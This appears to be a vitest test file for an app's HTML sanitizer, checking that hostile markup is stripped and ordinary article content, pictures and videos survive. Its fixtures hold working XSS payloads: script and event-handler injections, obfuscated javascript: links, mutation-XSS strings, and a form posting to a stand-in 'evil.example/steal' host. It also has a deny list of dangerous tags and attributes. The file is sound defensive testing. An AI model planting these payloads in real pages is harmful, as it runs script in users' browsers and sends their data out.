/*
 * Runs the rich-text sanitizer over hostile and ordinary markup, with two origins allowed for
 * media. `dangers` parses a string as the page would and lists what must not be there; the hostile
 * cases need it to find something before sanitizing (a class attribute also counts) and nothing
 * after. The remaining tests compare exact output, so they also fix which attributes the sanitizer
 * adds, and the last group checks how the allowed origins come out of the settings.
 */
import { describe, expect, it } from 'vitest'
import { createSanitizer, mediaOrigins } from './sanitize'

const OWN = 'https://api.pellora.example'
const H5 = 'https://h5.pellora.example'
const sanitize = createSanitizer([OWN, H5])

/**
 * Written out here instead of imported, so a change to the sanitizer's own rules cannot loosen
 * this check along with it.
 */
const DANGEROUS_TAGS = new Set([
  'script',
  'style',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'iframe',
  'frame',
  'object',
  'embed',
  'svg',
  'math',
  'link',
  'meta',
  'base',
  'noscript',
  'template',
])
/**
 * `on` has no `$`, so it matches by prefix: `onerror`, `onplay` and so on. The other names must
 * match whole, so `srcset` is caught here while `src` is left to the origin check in `dangers`.
 */
const DANGEROUS_ATTRS = /^(on|style$|srcset$|srcdoc$|background$|action$|formaction$|target$|xlink:href$|ping$)/i

/** Everything in rendered markup that could run, submit, restyle or reach a foreign host. */
function dangers(html: string): string[] {
  // Rendered the way the component renders it (innerHTML of a div), so re-parsing tricks show.
  const host = document.createElement('div')
  // Parsing decodes entities and evens out attribute spelling, so a link address written with
  // entities is judged by what it decodes to, not by its source text.
  host.innerHTML = html
  const found: string[] = []
  // `querySelectorAll` does not look inside a template's content, which is why `template` itself
  // has to be on the list of tags.
  for (const el of host.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (DANGEROUS_TAGS.has(tag)) found.push(`<${tag}>`)
    for (const attr of el.attributes) {
      if (DANGEROUS_ATTRS.test(attr.name)) found.push(`${tag}[${attr.name}]`)
      // Only absolute web addresses pass: a relative link is reported, as is one with another
      // scheme.
      if (attr.name === 'href' && !/^https?:\/\//i.test(attr.value)) found.push(`${tag}[href=${attr.value}]`)
      // The slash after the origin matters: without it, a longer host name that begins with an
      // allowed origin would pass. A protocol-relative address is reported too, since it does not
      // start with the scheme.
      if ((attr.name === 'src' || attr.name === 'poster') && ![OWN, H5].some((o) => attr.value.startsWith(`${o}/`))) found.push(`${tag}[${attr.name}=${attr.value}]`)
    }
  }
  return found
}

describe('hostile markup renders as harmless text and structure', () => {
  it.each([
    ['a script element', '<p>a</p><script>alert(1)</script>'],
    ['an error handler', '<img src="https://api.pellora.example/x.png" onerror="alert(1)">'],
    ['handlers in odd spelling', '<p OnClick=alert(1) onmouseover  =  "alert(2)">x</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
    ['a javascript: link with spaces and mixed case', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
    ['a javascript: link with an entity and a tab', '<a href="jav&#x09;ascript&colon;alert(1)">x</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
    ['a form with an action to another host', '<form action="https://evil.example/steal"><input name="p"><button formaction="https://evil.example">go</button></form>'],
    ['a srcset to another host', '<img src="https://api.pellora.example/a.png" srcset="https://evil.example/track.png 2x">'],
    ['a picture from another host', '<img src="https://evil.example/track.png">'],
    ['a protocol-relative picture', '<img src="//evil.example/track.png">'],
    ['a table background', '<table background="https://evil.example/bg.png"><tr><td background="https://evil.example/c.png">x</td></tr></table>'],
    ['a style element and attribute', '<style>body{background:url(https://evil.example/s)}</style><p style="position:fixed;inset:0">x</p>'],
    ['svg with a script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['svg with an animated link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
    ['a video from another host with an autoplay poster', '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png" autoplay onplay="alert(1)"></video>'],
    ['a base and a meta refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['a link ping and a new window', '<a href="https://www.example.com/" target="_blank" ping="https://evil.example/p">x</a>'],
    ['noscript re-parsing', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['math and table namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['svg closing a paragraph', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    ['a template holding a handler', '<template><img src=x onerror=alert(1)></template>'],
    ['a comment that closes early', '<!--><img src=x onerror=alert(1)>-->'],
    ['class and id borrowing the app', '<div class="page feedback-mask" id="app" name="location">x</div>'],
  ])('%s', (_case, html) => {
    // The last case has a class, an id and a name but nothing `dangers` looks for, so the check on
    // the input counts a class as well, and the final expectation covers the removal of all three.
    const clean = sanitize(html)
    // The fixture itself must be hostile, or the case proves nothing.
    expect(dangers(html).length + Number(/class=/.test(html))).toBeGreaterThan(0)
    expect(dangers(clean)).toEqual([])
    // What comes out is stable: sanitizing it again changes nothing, so no second parse can wake anything up.
    expect(sanitize(clean)).toBe(clean)
    expect(clean).not.toMatch(/class=|id=|name=/)
  })

  it('keeps the text of removed controls and unsafe links', () => {
    // The form and button are taken off around their text, while the link stays as an element and
    // loses its address; `rel` is put on even without one.
    expect(sanitize('<form><button>提交</button></form><a href="javascript:x()">链接</a>')).toBe('提交<a rel="noopener noreferrer">链接</a>')
  })
})

describe('article content survives', () => {
  it('keeps structure, text, web links and our own pictures and videos', () => {
    const html =
      '<h2>小标题</h2><p><strong>粗体</strong> 與 <em>斜體</em><br>換行</p><ul><li>一</li></ul>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
      `<a href="https://www.example.com/more?a=1&amp;b=2">更多</a>` +
      `<img src="${OWN}/media/covers/cover-1.svg" alt="封面" width="300">` +
      `<video src="${H5}/media/v.mp4" poster="${OWN}/media/p.png"></video>`
    // The output differs from the input only by additions: `rel` on the link, `loading` on the
    // picture, and `controls`, `preload` and `playsinline` on the video.
    expect(sanitize(html)).toBe(
      '<h2>小标题</h2><p><strong>粗体</strong> 與 <em>斜體</em><br>換行</p><ul><li>一</li></ul>' +
        '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
        '<a href="https://www.example.com/more?a=1&amp;b=2" rel="noopener noreferrer">更多</a>' +
        `<img src="${OWN}/media/covers/cover-1.svg" alt="封面" width="300" loading="lazy">` +
        `<video src="${H5}/media/v.mp4" poster="${OWN}/media/p.png" controls="" preload="metadata" playsinline=""></video>`,
    )
  })

  it('leaves plain text alone and escapes what only looks like markup', () => {
    // A `<` followed by a space opens no tag in HTML, so it stays text and comes out escaped.
    expect(sanitize('血压 < 140 & 心率 > 60')).toBe('血压 &lt; 140 &amp; 心率 &gt; 60')
  })
})

describe('media hosts', () => {
  it.each([
    ['the own backend on the app origin', { ownHost: '', h5Site: 'http://127.0.0.1:8080/h5' }, 'http://127.0.0.1:8080', ['http://127.0.0.1:8080']],
    ['separate hosts', { ownHost: 'https://api.pellora.example', h5Site: 'https://h5.pellora.example/site' }, 'https://app.example', [OWN, H5]],
    ['a broken host setting counts for nothing', { ownHost: 'not a host', h5Site: '' }, 'https://app.example', []],
  ])('%s', (_case, config, appOrigin, expected) => {
    // An origin has no path, so `/h5` and `/site` are gone. In the first case the h5 site shares
    // the app's origin, which is listed once. `toEqual` also compares the order: own host first,
    // then the h5 site.
    expect(mediaOrigins(config, appOrigin)).toEqual(expected)
  })
})
